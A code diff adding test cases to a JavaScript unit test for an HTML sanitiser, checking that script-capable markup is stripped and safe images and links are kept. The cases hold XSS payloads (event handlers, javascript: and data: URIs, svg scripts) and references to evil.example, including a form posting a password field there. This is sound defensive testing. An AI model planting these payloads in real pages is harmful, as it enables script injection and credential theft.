@@ -68,16 +68,35 @@ describe('server HTML', () => {
     ['<div onclick="steal()">x</div>', /onclick|steal/],
     ['<style>body{display:none}</style><p>x</p>', /style|display/],
     ['<a href="data:text/html,<script>1</script>">x</a>', /data:/],
+    [
+      '<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x.swf">',
+      /object|embed|swf/,
+    ],
+    ['<img src="data:text/html;base64,PHNjcmlwdD4=">', /data:/],
+    ['<img src="javascript:alert(1)">', /javascript/],
+    ['<a href="//evil.example/x">x</a>', /evil/],
+    ['<svg><script>alert(1)</script></svg>', /svg|script|alert/],
+    ['<p style="x" onmouseover="steal()">x</p>', /onmouseover|steal/],
+    ['<form action="https://evil.example"><input name="pwd"></form>', /form|input|evil/],
   ])('removes what could run from %j', (html, banned) => {
     expect(richTextFormat(html)).not.toMatch(banned)
   })
 
   it('keeps text, pictures and http(s) or relative links', () => {
-    const out = richTextFormat('<p>说明<img src="/upload/a.png"><a href="https://a.example/x">链接</a><a href="/index/index/privacy">隐私</a></p>')
+    const out = richTextFormat(
+      '<p>说明<img src="/upload/a.png"><a href="https://a.example/x">链接</a><a href="/index/index/privacy">隐私</a></p>',
+    )
     expect(out).toContain('说明')
     expect(out).toContain('src="/upload/a.png"')
     expect(out).toContain('href="https://a.example/x"')
     expect(out).toContain('href="/index/index/privacy"')
+  })
+
+  it('keeps inline pictures and opens links away from the app', () => {
+    const png = 'data:image/png;base64,iVBORw0KGgo='
+    const out = richTextFormat(`<img src="${png}"><a href="https://a.example/x">链接</a>`)
+    expect(out).toContain(`src="${png}"`)
+    expect(out).toContain('rel="noopener noreferrer"')
   })
 
   it.each([[null], [undefined], ['']])('gives "" for %j', (html) => {
